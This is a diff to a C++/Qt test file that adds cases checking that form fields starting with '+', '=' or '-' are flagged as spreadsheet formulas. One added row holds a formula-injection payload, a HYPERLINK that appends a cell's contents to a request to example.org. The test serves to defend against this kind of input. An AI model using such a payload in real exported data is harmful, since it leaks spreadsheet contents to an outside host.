@@ -95,7 +95,7 @@ struct Window {
         return page->canvas()->widgetFor(support::element(model(), name));
     }
     // Enters the field, types over what it holds as the user would, and leaves it for a field
-    // that neither checks nor is read by a check.
+    // that no check reads and whose own checks find nothing in it while it is empty.
     void fill(const QString &name, const QString &text) const
     {
         QWidget *w = field(name);
@@ -243,6 +243,14 @@ void TestFieldChecks::leavingMarksAndFixingClears_data()
         << back << QStringList{"Text19=VIA ROMA 1"} << "Text23" << "0" << "quota di possesso pari a zero" << "50";
     QTest::newRow("address with no value")
         << back << QStringList{"Text38=VIA ROMA 1"} << "Text21" << "" << "indirizzo senza valore" << "1000";
+    const QString formula = QStringLiteral("inizia con un carattere che i fogli di calcolo leggono come formula");
+    QTest::newRow("surname a spreadsheet runs") << front << QStringList() << "Text27" << "+ROSSI" << formula << "ROSSI";
+    QTest::newRow("code a spreadsheet runs")
+        << front << QStringList() << "Text1" << "=A1" << formula << "RSSMRA80A01H501U";
+    QTest::newRow("address a spreadsheet runs")
+        << back << QStringList() << "Text19" << R"(=HYPERLINK("http://example.org/?"&A1;"VIA ROMA 1"))" << formula
+        << "VIA ROMA 1";
+    QTest::newRow("parcel beginning with a minus") << back << QStringList() << "Text7" << "-12" << formula << "12";
     QTest::newRow("declaration date") << back << QStringList() << "Text65" << "31/02/2003" << "data inesistente"
                                       << "28/02/2003";
     QTest::newRow("declaration date in the future")
